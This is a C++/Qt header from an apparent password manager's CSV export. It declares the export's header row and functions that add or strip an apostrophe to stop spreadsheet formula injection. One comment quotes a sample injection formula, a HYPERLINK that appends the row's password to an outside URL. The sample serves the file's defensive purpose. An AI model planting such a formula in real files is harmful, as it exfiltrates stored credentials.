// What our CSV export's writer and reader agree on: its header row, and the
// apostrophe that keeps a spreadsheet from taking a field as a formula.
#pragma once

#include <QString>
#include <QStringList>

namespace arcavo {

// grupo,titulo,nombreDeUsuario,clave,correoElectronico,url,notas
const QStringList& cabeceraCsvPropia();

// The field as our export writes it: with one "'" put before it when, past
// any "'" it starts with, it starts with "=", "+", "-", "@", a tab or a
// carriage return. A spreadsheet would take such a field as a formula, and
// =HYPERLINK("https://x/?"&D2,"a") in a title sends the row's password away
// when clicked; the "'" makes the cell text.
QString protegerDeFormula(const QString& valor);

// The field as it was before protegerDeFormula: the first "'" taken off a
// field that protegerDeFormula would have protected. Only for files with our
// header, so another program's field that starts with "'=" is kept.
QString quitarProteccionDeFormula(const QString& valor);

} // namespace arcavo
